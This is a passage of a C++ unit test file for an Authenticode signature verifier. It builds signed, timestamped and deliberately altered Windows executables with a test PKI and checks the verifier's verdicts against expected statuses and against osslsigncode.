/*
 * Checks Authenticode verdicts against expected statuses and against the answers of the separate
 * osslsigncode tool. A shared folder of signed, timestamped and altered programs feeds
 * table-driven tests, which choose the trust anchors through the SSL_CERT_FILE and SSL_CERT_DIR
 * environment variables. Helpers built on OpenSSL add timestamps of a chosen time to a signed file
 * and rewrite its certificate table to fit. Further tests reshape or damage that table, try input
 * that is missing or is no program, and compare the rendered subject names of certificates made in
 * memory.
 */
#include "platform/authenticode.h"

#include <gtest/gtest.h>
#include <openssl/evp.h>
#include <openssl/pem.h>
#include <openssl/pkcs7.h>
#include <openssl/sha.h>
#include <openssl/ts.h>
#include <openssl/x509.h>
#include <stdlib.h>

#include <cstring>
#include <ctime>
#include <memory>
#include <stdexcept>

#include "platform/pe_image.h"
#include "platform/text.h"
#include "tests/support/signing_fixtures.h"
#include "tests/support/test_support.h"

namespace {

using testing_support::ReadFile;
using testing_support::TestPki;
using testing_support::WriteFile;

// Timestamps made in the test, as a timestamping authority would make them,
// with a chosen time: an Authenticode countersignature or an RFC 3161 token
// over the primary signer's signature value, added to that signer's
// unauthenticated attributes (the authority's certificate joins the
// signature's certificates), and the certificate table written anew.
enum class Stamp { kCountersignature, kRfc3161 };

// Filled by position, so the field order matters: {Stamp::kRfc3161, now} leaves a matching imprint
// by "tsa", and a case that wants wrong_imprint has to spell out the authority too.
struct StampSpec {
  Stamp kind;
  time_t when;
  std::string authority = "tsa";  // a certificate of the test PKI
  bool wrong_imprint = false;     // over other bytes than the signature value
};

// The free function is a template argument, so the deleter holds no state. It must return void,
// which is why the BIOs below use BIO_free_all and not BIO_free, which returns an int.
template <typename T, void (*Free)(T*)>
struct Freer {
  void operator()(T* p) const { Free(p); }
};
template <typename T, void (*Free)(T*)>
using Owned = std::unique_ptr<T, Freer<T, Free>>;

// The memory BIO reads from the string without copying it, so the string has to outlive the BIO;
// declaring it first ensures that. The result is null when the text holds no certificate in PEM
// form.
Owned<X509, X509_free> ReadCertificate(const std::string& pem) {
  const std::string text = ReadFile(pem);
  Owned<BIO, BIO_free_all> bio(BIO_new_mem_buf(text.data(), int(text.size())));
  return Owned<X509, X509_free>(PEM_read_bio_X509(bio.get(), nullptr, nullptr, nullptr));
}

// Works as ReadCertificate does, with the same rule on the order of the string and the BIO. The
// result is null when OpenSSL finds no private key it can read.
Owned<EVP_PKEY, EVP_PKEY_free> ReadKey(const std::string& pem) {
  const std::string text = ReadFile(pem);
  Owned<BIO, BIO_free_all> bio(BIO_new_mem_buf(text.data(), int(text.size())));
  return Owned<EVP_PKEY, EVP_PKEY_free>(PEM_read_bio_PrivateKey(bio.get(), nullptr, nullptr, nullptr));
}

// Gives the 32 raw bytes, not hex digits, so the result can go straight into a message imprint or
// a digest attribute.
std::string Sha256(const unsigned char* data, size_t size) {
  unsigned char digest[32];
  SHA256(data, size, digest);
  return std::string(reinterpret_cast<char*>(digest), sizeof(digest));
}

// Takes the place of the responder's clock. `data` is the pointer registered with
// TS_RESP_CTX_set_time_cb and must point to a time_t; returning 1 tells OpenSSL that a time was
// given.
int FixedTime(TS_RESP_CTX*, void* data, long* sec, long* usec) {
  *sec = long(*static_cast<const time_t*>(data));
  *usec = 0;
  return 1;
}

// DER of an RFC 3161 token from OpenSSL's responder over `imprint` (SHA-256).
std::string TimestampToken(X509* cert, EVP_PKEY* key, const std::string& imprint, time_t when) {
  // The set functions for the algorithm, message and imprint copy what they get, so each object
  // here stays owned by this function and is freed at its end.
  Owned<TS_REQ, TS_REQ_free> request(TS_REQ_new());
  Owned<TS_MSG_IMPRINT, TS_MSG_IMPRINT_free> message(TS_MSG_IMPRINT_new());
  Owned<X509_ALGOR, X509_ALGOR_free> algorithm(X509_ALGOR_new());
  X509_ALGOR_set0(algorithm.get(), OBJ_nid2obj(NID_sha256), V_ASN1_NULL, nullptr);
  TS_MSG_IMPRINT_set_algo(message.get(), algorithm.get());
  // The length must be that of a SHA-256 digest, 32 bytes, since the responder checks it against
  // the algorithm named above.
  TS_MSG_IMPRINT_set_msg(message.get(), reinterpret_cast<unsigned char*>(const_cast<char*>(imprint.data())),
                         int(imprint.size()));
  TS_REQ_set_version(request.get(), 1);
  TS_REQ_set_msg_imprint(request.get(), message.get());
  // Makes the responder put its certificate into the token. That is why AddTimestamp adds the
  // authority's certificate to the signature only for a countersignature.
  TS_REQ_set_cert_req(request.get(), 1);
  // The responder reads an encoded request from a BIO, so the request is written to memory as DER
  // first.
  Owned<BIO, BIO_free_all> request_bio(BIO_new(BIO_s_mem()));
  i2d_TS_REQ_bio(request_bio.get(), request.get());

  Owned<TS_RESP_CTX, TS_RESP_CTX_free> ctx(TS_RESP_CTX_new());
  // The request names no policy, so the responder uses this one as its default. The last argument
  // accepts the dotted number form only.
  Owned<ASN1_OBJECT, ASN1_OBJECT_free> policy(OBJ_txt2obj("1.3.6.1.4.1.99999.1", 1));
  // Two digests are set for two purposes: the added one is what the responder accepts in a
  // request's imprint, the signer digest is what it signs the token with. Without the first it
  // would reject the request.
  if (!TS_RESP_CTX_set_signer_cert(ctx.get(), cert) || !TS_RESP_CTX_set_signer_key(ctx.get(), key) ||
      !TS_RESP_CTX_set_def_policy(ctx.get(), policy.get()) || !TS_RESP_CTX_add_md(ctx.get(), EVP_sha256()) ||
      !TS_RESP_CTX_set_signer_digest(ctx.get(), EVP_sha256())) {
    throw std::runtime_error("timestamp responder setup failed");
  }
  // The address of the parameter `when` is enough, because the response is created before this
  // function returns.
  TS_RESP_CTX_set_time_cb(ctx.get(), FixedTime, &when);
  Owned<TS_RESP, TS_RESP_free> response(TS_RESP_create_response(ctx.get(), request_bio.get()));
  // A refused request still gives a response, only one without a token, so the token is what gets
  // tested. It belongs to the response and must not be freed separately.
  PKCS7* token = response ? TS_RESP_get_token(response.get()) : nullptr;
  if (!token) throw std::runtime_error("timestamp responder refused the request");
  // A null pointer makes the encoder allocate the buffer itself; it has to be released with
  // OPENSSL_free after the copy.
  unsigned char* der = nullptr;
  const int n = i2d_PKCS7(token, &der);
  std::string out(reinterpret_cast<char*>(der), size_t(n));
  OPENSSL_free(der);
  return out;
}

// DER of an Authenticode countersignature over `imprint` (SHA-256).
std::string Countersignature(X509* cert, EVP_PKEY* key, const std::string& imprint, time_t when) {
  // The result is a bare SignerInfo, not a whole PKCS#7 structure. Its signature covers the signed
  // attributes, so all three are added before the signing call.
  Owned<PKCS7_SIGNER_INFO, PKCS7_SIGNER_INFO_free> counter(PKCS7_SIGNER_INFO_new());
  PKCS7_SIGNER_INFO_set(counter.get(), cert, key, EVP_sha256());
  PKCS7_add_signed_attribute(counter.get(), NID_pkcs9_contentType, V_ASN1_OBJECT, OBJ_nid2obj(NID_pkcs7_data));
  // ASN1_TIME_set picks UTCTime for years up to 2049 and GeneralizedTime after that, so the
  // attribute takes its type from the value. The attribute then owns the value, which is therefore
  // not freed here.
  ASN1_TIME* time = ASN1_TIME_set(nullptr, when);
  PKCS7_add_signed_attribute(counter.get(), NID_pkcs9_signingTime, time->type, time);
  // Signing a SignerInfo alone hashes no content, so the digest has to be put in by hand. It is
  // the hash of the primary signature's value, which ties the countersignature to that signature.
  ASN1_OCTET_STRING* digest = ASN1_OCTET_STRING_new();
  ASN1_OCTET_STRING_set(digest, reinterpret_cast<const unsigned char*>(imprint.data()), int(imprint.size()));
  PKCS7_add_signed_attribute(counter.get(), NID_pkcs9_messageDigest, V_ASN1_OCTET_STRING, digest);
  if (PKCS7_SIGNER_INFO_sign(counter.get()) != 1) throw std::runtime_error("countersignature failed");
  unsigned char* der = nullptr;
  const int n = i2d_PKCS7_SIGNER_INFO(counter.get(), &der);
  std::string out(reinterpret_cast<char*>(der), size_t(n));
  OPENSSL_free(der);
  return out;
}

// Reads a little-endian number from its highest byte down: the bytes 08 02 00 00 give 0x208. The
// cast to uint8_t keeps a byte of 0x80 or more from being sign-extended over the others. All four
// bytes must lie inside the file.
uint32_t Get32(const std::string& file, size_t at) {
  uint32_t value = 0;
  for (int i = 3; i >= 0; --i) value = value << 8 | uint8_t(file[at + i]);
  return value;
}

// The reverse of Get32: 0x208 is written as 08 02 00 00. It overwrites four existing bytes and
// does not lengthen the file.
void Put32(std::string& file, size_t at, uint32_t value) {
  for (int i = 0; i < 4; ++i) file[at + i] = char((value >> (8 * i)) & 0xff);
}

// The certificate table of a signed file: the offset of its directory entry,
// its address and size.
struct Table {
  // The directory entry holds the address in its first four bytes and the size in the next four,
  // so a size is written at `entry + 4`.
  size_t entry;
  // For the certificate table the address is an offset in the file, unlike in the other data
  // directories, so it can index the file's bytes directly.
  uint32_t address, size;
};

// Throws when there is no certificate table, so a fixture that was never signed stops the run at
// once instead of giving misleading verdicts.
Table TableOf(const std::string& file) {
  const auto image = platform::PeImage::Parse(
      std::span<const uint8_t>(reinterpret_cast<const uint8_t*>(file.data()), file.size()));
  if (!image || !image->certificate_table()) throw std::runtime_error("not a signed PE file");
  return {*image->certificate_entry_offset(), image->certificate_table()->address,
          image->certificate_table()->size};
}

// Takes the PKCS#7 data out of the first table entry, adds the stamp to its first signer and
// writes the table back at the same address. The existing signature stays valid, as
// unauthenticated attributes are not signed and the table and its directory entry are outside the
// image digest. Everything from the table's address on is replaced, so the table must be the last
// thing in the file.
std::string AddTimestamp(const std::string& signed_file, const StampSpec& spec) {
  std::string file = signed_file;
  const Table table = TableOf(file);
  // The 8 bytes skipped are the entry's header: four for the length, two for the revision, two for
  // the type.
  const unsigned char* p = reinterpret_cast<const unsigned char*>(file.data()) + table.address + 8;
  // The length in the header counts the header itself, hence the subtraction. It may also count
  // zero padding, which does no harm because the decoder stops at the end of the DER.
  Owned<PKCS7, PKCS7_free> p7(d2i_PKCS7(nullptr, &p, long(Get32(file, table.address) - 8)));
  if (!p7) throw std::runtime_error("no PKCS#7 in the certificate table");
  // The signer belongs to `p7` and goes away with it. An Authenticode signature has one signer, so
  // index 0 is the right one.
  PKCS7_SIGNER_INFO* si = sk_PKCS7_SIGNER_INFO_value(PKCS7_get_signer_info(p7.get()), 0);
  // The wrong imprint is a real digest of other bytes, so the timestamp is well formed and
  // correctly signed, and fails only when compared with the signature it is attached to.
  const std::string imprint = spec.wrong_imprint ? Sha256(reinterpret_cast<const unsigned char*>("other"), 5)
                                                 : Sha256(si->enc_digest->data, size_t(si->enc_digest->length));

  const TestPki& pki = TestPki::Get();
  Owned<X509, X509_free> cert = ReadCertificate(pki.Certificate(spec.authority));
  Owned<EVP_PKEY, EVP_PKEY_free> key = ReadKey(pki.dir() + "/" + spec.authority + ".key");
  const bool countersignature = spec.kind == Stamp::kCountersignature;
  const std::string stamp = countersignature ? Countersignature(cert.get(), key.get(), imprint, spec.when)
                                             : TimestampToken(cert.get(), key.get(), imprint, spec.when);
  // The string holds the complete DER with its own tag and length; the type V_ASN1_SEQUENCE makes
  // OpenSSL embed it as it stands. The attribute takes ownership of the string.
  ASN1_STRING* sequence = ASN1_STRING_new();
  ASN1_STRING_set(sequence, stamp.data(), int(stamp.size()));
  int nid = NID_pkcs9_countersignature;
  if (!countersignature) {
    // OpenSSL may not know this attribute type. It is registered at first use, and later calls in
    // the same process find it by the lookup.
    nid = OBJ_txt2nid("1.3.6.1.4.1.311.3.3.1");
    if (nid == NID_undef) nid = OBJ_create("1.3.6.1.4.1.311.3.3.1", "msRfc3161Timestamp", "RFC 3161 timestamp");
  }
  PKCS7_add_attribute(si, nid, V_ASN1_SEQUENCE, sequence);
  if (countersignature) PKCS7_add_certificate(p7.get(), cert.get());

  unsigned char* der = nullptr;
  const int n = i2d_PKCS7(p7.get(), &der);
  std::string entry(reinterpret_cast<char*>(der), size_t(n));
  OPENSSL_free(der);
  // Entries are padded with zeros to a multiple of 8: 1001 bytes become 1008, while 1000 stay as
  // they are.
  entry.resize((entry.size() + 7) & ~size_t(7), '\0');
  std::string header(8, '\0');
  // Written after the padding, so the length covers header, data and padding: 1008 bytes of padded
  // data give 1016. The one entry then fills the table exactly.
  Put32(header, 0, uint32_t(entry.size() + 8));
  header[5] = 0x02;  // revision 2
  header[6] = 0x02;  // PKCS#7 SignedData
  // The table keeps its address, so of the two fields in the directory entry only the size has to
  // change.
  file.resize(table.address);
  file += header + entry;
  Put32(file, table.entry + 4, uint32_t(header.size() + entry.size()));
  return file;
}

// A time of day in 2020, inside the validity of "expired".
time_t In2020() {
  struct tm tm {};
  // Years count from 1900 and months from 0, so this is 1 June 2020, midnight. timegm reads it as
  // UTC, which makes it the same on machines in any time zone.
  tm.tm_year = 120;
  tm.tm_mon = 5;
  tm.tm_mday = 1;
  return timegm(&tm);
}

// Signed fixtures shared by the tests of this file. Signing them takes a few
// dozen program starts and every test is a process of its own, so the first
// process of a build makes them into a folder beside the test program and
// later processes reuse it; they are made again when this test program or the
// test PKI change. The timestamps "of now" carry the time they were made;
// their verdicts hold while the fixtures last (the one a year ahead, a year).
struct Fixtures {
  std::string dir;
  std::string root_bundle, self_bundle, empty_bundle, past_bundle;

  Fixtures() : dir(testing_support::PathJoin(testing_support::TestProgramDir(), "authenticode_fixtures")) {
    // Set before the shared fixtures are made, because Make writes to these paths, and set in
    // every process, because one that finds the folder ready does not run Make.
    root_bundle = Path("root-bundle.pem");
    self_bundle = Path("self-bundle.pem");
    empty_bundle = Path("empty-bundle.pem");
    past_bundle = Path("past-bundle.pem");
    const TestPki& pki = TestPki::Get();
    const std::string program = testing_support::PathJoin(testing_support::TestProgramDir(), "authenticode_tests");
    testing_support::MakeSharedFixtures(dir, {program, pki.Certificate("root")}, [&] { Make(pki); });
  }

  // The order matters: the unsigned programs come first, then their signed forms, then the files
  // derived from those. A failing step throws, so no later file is built on a missing one.
  void Make(const TestPki& pki) {
    testing_support::WriteTrustBundle(root_bundle, {pki.Certificate("root")});
    testing_support::WriteTrustBundle(self_bundle, {pki.Certificate("root"), pki.Certificate("self")});
    testing_support::WriteTrustBundle(empty_bundle, {});
    // The expired and the not yet valid signing certificates chain to this second root, and so
    // does the timestamping authority: the cases with good timestamps pass only with this bundle.
    testing_support::WriteTrustBundle(past_bundle, {pki.Certificate("root"), pki.Certificate("pastroot")});

    WriteFile(Path("unsigned.exe"), testing_support::UnsignedPeFile(false));
    WriteFile(Path("unsigned64.exe"), testing_support::UnsignedPeFile(true));
    // A smallest possible NSIS installer. NSIS keeps its data behind the program's sections, so
    // signing it shows that the digest also covers bytes past the last section.
    const std::string nsis_error = testing_support::BuildInstaller(
        dir, "Unicode true\nOutFile \"${OUTFILE}\"\nSection\nSectionEnd\n", Path("installer.exe"));
    if (!nsis_error.empty()) throw std::runtime_error(nsis_error);

    Sign("unsigned.exe", "sha256.exe", "publisher", "sha256");
    Sign("unsigned.exe", "sha1.exe", "publisher", "sha1");
    Sign("unsigned64.exe", "plus.exe", "publisher", "sha256");
    Sign("installer.exe", "installer-signed.exe", "publisher", "sha256");
    Sign("unsigned.exe", "other.exe", "other", "sha256");
    Sign("unsigned.exe", "self.exe", "self", "sha256");
    Sign("unsigned.exe", "noeku.exe", "noeku", "sha256");
    Sign("unsigned.exe", "anyeku.exe", "anyeku", "sha256");
    // Primary by the other vendor, nested by the publisher with SHA-1.
    Sign("other.exe", "nested.exe", "publisher", "sha1", true);
    // The change is made after signing and leaves the certificate table alone, so the signature
    // itself still verifies and only the image digest disagrees.
    std::string tampered = ReadFile(Path("sha256.exe"));
    tampered[0x300] ^= 0x01;  // inside the code section
    WriteFile(Path("tampered.exe"), tampered);
    std::string checksum = ReadFile(Path("sha256.exe"));
    const auto image = platform::PeImage::Parse(
        std::span<const uint8_t>(reinterpret_cast<const uint8_t*>(checksum.data()), checksum.size()));
    // An XOR with a nonzero value changes the byte whatever checksum the signing tool left there,
    // so this file is sure to differ from sha256.exe.
    checksum[image->checksum_offset()] ^= 0x5a;
    WriteFile(Path("checksum.exe"), checksum);

    // Chains through an intermediate CA: included in the signature, and left
    // out of it (the signature carries the signing certificate alone).
    Sign("unsigned.exe", "inter.exe", "inter-publisher", "sha256");
    const testing_support::RunResult alone = testing_support::RunProgram(
        {"osslsigncode", "sign", "-certs", pki.Certificate("inter-publisher"), "-key",
         pki.dir() + "/inter-publisher.key", "-in", Path("unsigned.exe"), "-out", Path("inter-alone.exe")});
    if (alone.exit_code != 0) throw std::runtime_error(alone.err);
    // The image digest of these files is good, so a failing verdict has to come from the chain: an
    // issuer that is no CA, a weak key, an MD5 signature, or a validity period that has ended or
    // not begun.
    Sign("unsigned.exe", "noca.exe", "noca-publisher", "sha256");
    Sign("unsigned.exe", "weak.exe", "weak", "sha256");
    Sign("unsigned.exe", "md5.exe", "md5", "sha256");
    Sign("unsigned.exe", "expired.exe", "expired", "sha256");
    Sign("unsigned.exe", "future.exe", "future", "sha256");
    // The primary signature's chain fails, the nested one is good.
    Sign("expired.exe", "expired-nested.exe", "publisher", "sha256", true);

    // Taken once, so the stamps "of now" made below agree on one time.
    const time_t now = std::time(nullptr);
    const std::string expired = ReadFile(Path("expired.exe"));
    // Every stamp starts from the same bytes of expired.exe, because AddTimestamp works on a copy.
    // So each result carries one timestamp, not those of the lines before.
    Stamped(expired, "expired-cs.exe", {Stamp::kCountersignature, In2020()});
    Stamped(expired, "expired-rfc.exe", {Stamp::kRfc3161, In2020()});
    Stamped(expired, "expired-cs-now.exe", {Stamp::kCountersignature, now});
    Stamped(expired, "expired-rfc-now.exe", {Stamp::kRfc3161, now});
    Stamped(expired, "expired-rfc-imprint.exe", {Stamp::kRfc3161, In2020(), "tsa", true});
    Stamped(expired, "expired-cs-imprint.exe", {Stamp::kCountersignature, In2020(), "tsa", true});
    // "other" may sign code, not timestamps.
    Stamped(expired, "expired-cs-other.exe", {Stamp::kCountersignature, In2020(), "other"});
    // Here the stamp is correct but lies before the certificate's validity begins, the mirror
    // image of the expired certificate stamped now.
    Stamped(ReadFile(Path("future.exe")), "future-rfc-now.exe", {Stamp::kRfc3161, now});
    const std::string good = ReadFile(Path("sha256.exe"));
    // These show that a timestamp does no harm to a certificate that is valid anyway, and, with a
    // bundle that lacks the authority's root, that a timestamp which cannot be trusted does.
    Stamped(good, "sha256-rfc.exe", {Stamp::kRfc3161, now});
    Stamped(good, "sha256-cs.exe", {Stamp::kCountersignature, now});
    // A time the authority cannot have seen yet.
    Stamped(good, "sha256-rfc-later.exe", {Stamp::kRfc3161, now + 366 * 86400});
    // RFC 3161 timestamps from osslsigncode's own timestamping authority.
    OsslsigncodeStamped("expired.exe", "expired-ossl.exe", In2020());
    OsslsigncodeStamped("expired.exe", "expired-ossl-now.exe", now);
  }

  // Gives tokens that did not come from this file's own OpenSSL code, so the verifier is not only
  // tested against its own test helpers. The time is passed as seconds since 1970.
  void OsslsigncodeStamped(const std::string& in, const std::string& out, time_t when) {
    const TestPki& pki = TestPki::Get();
    const testing_support::RunResult r = testing_support::RunProgram(
        {"osslsigncode", "add", "-TSA-certs", pki.dir() + "/tsa-chain.pem", "-TSA-key", pki.dir() + "/tsa.key",
         "-TSA-time", std::to_string(when), "-in", Path(in), "-out", Path(out)});
    if (r.exit_code != 0) throw std::runtime_error("osslsigncode add failed: " + r.out + r.err);
  }

  // The first argument is the content of a signed file, not its name as in Sign and
  // OsslsigncodeStamped, so one file read once can serve several stamps.
  void Stamped(const std::string& signed_file, const std::string& out, const StampSpec& spec) {
    WriteFile(Path(out), AddTimestamp(signed_file, spec));
  }

  std::string Path(const std::string& name) const { return testing_support::PathJoin(dir, name); }

  // `in` and `out` are names in the fixture folder and `cert` is a name in the test PKI. With
  // `nest` the new signature is added beneath the existing primary one: nested.exe keeps "other"
  // as primary and has the publisher at index 1.
  void Sign(const std::string& in, const std::string& out, const std::string& cert, const std::string& hash,
            bool nest = false) {
    const std::string error = TestPki::Get().Sign(Path(in), Path(out), cert, hash, nest);
    if (!error.empty()) throw std::runtime_error(error);
  }
};

// Made at the first call in a process and kept until its end. If the constructor throws, the
// object counts as not made, and the next call tries again.
const Fixtures& Get() {
  static const Fixtures fixtures;
  return fixtures;
}

// Whether `osslsigncode verify` accepts the file with `bundle` as its only
// trust anchors, for signatures and for timestamps alike (its timestamp
// anchors otherwise are the system's).
bool OsslsigncodeAccepts(const std::string& path, const std::string& bundle) {
  return testing_support::RunProgram(
             {"osslsigncode", "verify", "-CAfile", bundle, "-TSA-CAfile", bundle, "-in", path})
             .exit_code == 0;
}

// The verifier takes its anchors from the environment, so they are set before the call. A
// certificate directory left over from elsewhere is removed, or it could add anchors the case does
// not expect. The settings stay in force after the call.
platform::AuthenticodeVerdict Verify(const std::string& path, const std::string& bundle, uint32_t index) {
  setenv("SSL_CERT_FILE", bundle.c_str(), 1);
  unsetenv("SSL_CERT_DIR");
  return platform::VerifyAuthenticodeFile(path, index);
}

// A placeholder stands for a subject that cannot be decoded, so the comparison fails with a
// readable message and an empty optional is not dereferenced.
std::string SubjectOf(const platform::ChainElement& element) {
  std::optional<std::u16string> name = platform::CertificateSimpleName(element.certificate);
  return name ? platform::Utf16ToUtf8(*name) : "(none)";
}

// Cases name a bundle by its kind rather than its path, because the table of cases is set up
// before a test has asked for the fixtures and their folder.
enum class Anchors { kRoot, kRootAndSelf, kNone, kRootAndPastRoot };

struct VerdictCase {
  const char* file;
  Anchors anchors;
  // Which signature to judge: 0 is the primary one, 1 the first nested one. An index past the last
  // signature is expected to give kTrustNoSignature.
  uint32_t index;
  int32_t status;
  // A property of the file and not of the index: nested.exe reports 1 for index 0, for index 1 and
  // even for index 2, which does not exist.
  uint32_t secondary_count;
  // Subjects of the chain, the signing certificate first; empty when no
  // signer is reported.
  std::vector<std::string> chain;
  // Holds one entry for each name in `chain`, in the same order; the test indexes both with one
  // counter, so the lengths must match. For example {0, kChainIsUntrustedRoot} is a faultless
  // signing certificate below a root that is no anchor.
  std::vector<uint32_t> chain_errors;
  // What `osslsigncode verify` answers for the file (all its signatures at
  // once) where it departs from the verdict; the README's verdict table gives
  // the reason for each.
  std::optional<bool> osslsigncode_accepts = std::nullopt;
};

// The names appear as CertificateSimpleName renders them: values only, without attribute types.
// The leading "CN" is therefore a country code, like "US" in the next line, and not the label of a
// common name.
const std::string kPublisher = "CN, Beijing, TORVA Software Ltd, TORVA Software Ltd Code Signing";
const std::string kOther = "US, Other Vendor Inc, Other Vendor Code Signing";
const std::string kRoot = "CN, Setupmender, Setupmender Test Root";
const std::string kPastRoot = "CN, Setupmender, Setupmender Test Root 2015";
const std::string kIntermediate = "CN, Setupmender, Setupmender Test Intermediate";
const std::string kInterPublisher = "CN, TORVA Software Ltd, TORVA Software Ltd Code Signing 2";
const std::string kNoCa = "CN, Setupmender, Setupmender Not A CA";
const std::string kNoCaPublisher = "CN, TORVA Software Ltd, TORVA Software Ltd Code Signing 3";
const std::string kWeak = "CN, TORVA Software Ltd, TORVA Software Ltd Code Signing Weak Key";
const std::string kMd5 = "CN, TORVA Software Ltd, TORVA Software Ltd Code Signing MD5";
const std::string kExpired = "CN, TORVA Software Ltd, TORVA Software Ltd Code Signing 2020";
const std::string kFuture = "CN, TORVA Software Ltd, TORVA Software Ltd Code Signing 2040";
// Both bits are expected together on the signing certificate, for a weak key as well as for an MD5
// signature; the root above it stays at 0.
constexpr uint32_t kWeakBits = platform::kChainIsNotSignatureValid | platform::kChainHasWeakSignature;

// GoogleTest finds this function through the namespace of its argument, so it has to stay in the
// same one as VerdictCase. Without it a failing case would be shown as raw bytes.
void PrintTo(const VerdictCase& c, std::ostream* out) {
  *out << c.file << " signature " << c.index << " anchors " << static_cast<int>(c.anchors);
}

class VerdictTest : public ::testing::TestWithParam<VerdictCase> {};

// Judges the file by its path first, then the same bytes from memory, and last asks osslsigncode,
// so a change in the verifier is held against both its own table and a second implementation.
TEST_P(VerdictTest, MatchesExpectedStatusChainAndOsslsigncode) {
  const VerdictCase& c = GetParam();
  const Fixtures& f = Get();
  // The last branch catches whatever is left, so a new enumerator of Anchors needs a branch of its
  // own here or it would get the past bundle unnoticed.
  const std::string bundle = c.anchors == Anchors::kRoot          ? f.root_bundle
                             : c.anchors == Anchors::kRootAndSelf ? f.self_bundle
                             : c.anchors == Anchors::kNone        ? f.empty_bundle
                                                                  : f.past_bundle;
  const std::string path = f.Path(c.file);
  platform::AuthenticodeVerdict v = Verify(path, bundle, c.index);
  EXPECT_EQ(v.status, c.status) << std::hex << v.status;
  EXPECT_EQ(v.secondary_count, c.secondary_count);
  // From here on a mismatch ends the test, because the loop below indexes the reported chain by
  // the length of the expected one.
  ASSERT_EQ(v.has_signer, !c.chain.empty());
  ASSERT_EQ(v.chain.size(), c.chain.size());
  for (size_t i = 0; i < c.chain.size(); ++i) {
    EXPECT_EQ(SubjectOf(v.chain[i]), c.chain[i]) << i;
    EXPECT_EQ(v.chain[i].error_status, c.chain_errors[i]) << i;
  }
  // The same file read from memory gives the same verdict.
  const std::string bytes = ReadFile(path);
  // Runs with the anchors that Verify left in the environment, so the two calls differ only in
  // where the bytes come from.
  EXPECT_EQ(platform::VerifyAuthenticodeImage(reinterpret_cast<const uint8_t*>(bytes.data()), bytes.size(),
                                              c.index)
                .status,
            c.status);
  // osslsigncode checks every signature of a file at once; compare with the
  // primary verdict.
  if (c.index == 0) {
    // Without an entry of its own, a case expects osslsigncode to accept exactly what gets
    // kTrustOk. For weak.exe the status is kTrustCertSignature, which would mean false, but the
    // case says true and that wins.
    EXPECT_EQ(OsslsigncodeAccepts(path, bundle), c.osslsigncode_accepts.value_or(c.status == platform::kTrustOk));
  }
}

// Each row gives file, anchors, index, status, number of nested signatures, chain and chain
// errors, and then osslsigncode's answer if it departs. Failures of the signature itself, such as
// a bad digest or a bad timestamp, report no signer and so have an empty chain. Failures of the
// chain keep it and mark the certificate at fault.
INSTANTIATE_TEST_SUITE_P(
    Files, VerdictTest,
    ::testing::Values(
        VerdictCase{"unsigned.exe", Anchors::kRoot, 0, platform::kTrustNoSignature, 0, {}, {}},
        VerdictCase{"sha256.exe", Anchors::kRoot, 0, platform::kTrustOk, 0, {kPublisher, kRoot}, {0, 0}},
        VerdictCase{"sha1.exe", Anchors::kRoot, 0, platform::kTrustOk, 0, {kPublisher, kRoot}, {0, 0}},
        VerdictCase{"plus.exe", Anchors::kRoot, 0, platform::kTrustOk, 0, {kPublisher, kRoot}, {0, 0}},
        VerdictCase{"installer-signed.exe", Anchors::kRoot, 0, platform::kTrustOk, 0, {kPublisher, kRoot}, {0, 0}},
        VerdictCase{"other.exe", Anchors::kRoot, 0, platform::kTrustOk, 0, {kOther, kRoot}, {0, 0}},
        VerdictCase{"nested.exe", Anchors::kRoot, 0, platform::kTrustOk, 1, {kOther, kRoot}, {0, 0}},
        VerdictCase{"nested.exe", Anchors::kRoot, 1, platform::kTrustOk, 1, {kPublisher, kRoot}, {0, 0}},
        VerdictCase{"nested.exe", Anchors::kRoot, 2, platform::kTrustNoSignature, 1, {}, {}},
        VerdictCase{"sha256.exe", Anchors::kRoot, 1, platform::kTrustNoSignature, 0, {}, {}},
        VerdictCase{"tampered.exe", Anchors::kRoot, 0, platform::kTrustBadDigest, 0, {}, {}},
        // The checksum field is outside the digest.
        VerdictCase{"checksum.exe", Anchors::kRoot, 0, platform::kTrustOk, 0, {kPublisher, kRoot}, {0, 0}},
        VerdictCase{"sha256.exe", Anchors::kNone, 0, platform::kTrustCertUntrusted, 0, {kPublisher, kRoot},
                    {0, platform::kChainIsUntrustedRoot}},
        VerdictCase{"self.exe", Anchors::kRoot, 0, platform::kTrustCertUntrusted, 0,
                    {"CN, TORVA Software Ltd, TORVA Software Ltd Self Signed"}, {platform::kChainIsUntrustedRoot}},
        VerdictCase{"self.exe", Anchors::kRootAndSelf, 0, platform::kTrustOk, 0,
                    {"CN, TORVA Software Ltd, TORVA Software Ltd Self Signed"}, {0}},
        VerdictCase{"noeku.exe", Anchors::kRoot, 0, platform::kTrustCertWrongUsage, 0,
                    {"CN, TORVA Software Ltd, TORVA Software Ltd Web Server", kRoot},
                    {platform::kChainIsNotValidForUsage, 0}},
        // Any purpose is an issuer's way to allow code signing, not a signer's.
        VerdictCase{"anyeku.exe", Anchors::kRoot, 0, platform::kTrustCertWrongUsage, 0,
                    {"CN, TORVA Software Ltd, TORVA Software Ltd Any Purpose", kRoot},
                    {platform::kChainIsNotValidForUsage, 0}},
        // Intermediate CAs: the signature carries the intermediate, or only
        // the signing certificate (no chain then: nothing here fetches a
        // missing issuer).
        VerdictCase{"inter.exe", Anchors::kRoot, 0, platform::kTrustOk, 0, {kInterPublisher, kIntermediate, kRoot},
                    {0, 0, 0}},
        VerdictCase{"inter-alone.exe", Anchors::kRoot, 0, platform::kTrustCertChaining, 0, {kInterPublisher},
                    {platform::kChainIsPartialChain}},
        VerdictCase{"noca.exe", Anchors::kRoot, 0, platform::kTrustBasicConstraints, 0,
                    {kNoCaPublisher, kNoCa, kRoot}, {0, platform::kChainInvalidBasicConstraints, 0}},
        // Weak chains: osslsigncode accepts them, Windows does not.
        VerdictCase{"weak.exe", Anchors::kRoot, 0, platform::kTrustCertSignature, 0, {kWeak, kRoot}, {kWeakBits, 0},
                    true},
        VerdictCase{"md5.exe", Anchors::kRoot, 0, platform::kTrustCertSignature, 0, {kMd5, kRoot}, {kWeakBits, 0},
                    true},
        // Validity periods without a timestamp.
        VerdictCase{"expired.exe", Anchors::kRootAndPastRoot, 0, platform::kTrustCertExpired, 0,
                    {kExpired, kPastRoot}, {platform::kChainIsNotTimeValid, 0}},
        VerdictCase{"future.exe", Anchors::kRootAndPastRoot, 0, platform::kTrustCertExpired, 0,
                    {kFuture, kPastRoot}, {platform::kChainIsNotTimeValid, 0}},
        // A failing primary signature with a good nested one: each signature
        // has its own verdict, and the file passes on the nested one.
        VerdictCase{"expired-nested.exe", Anchors::kRootAndPastRoot, 0, platform::kTrustCertExpired, 1,
                    {kExpired, kPastRoot}, {platform::kChainIsNotTimeValid, 0}, true},
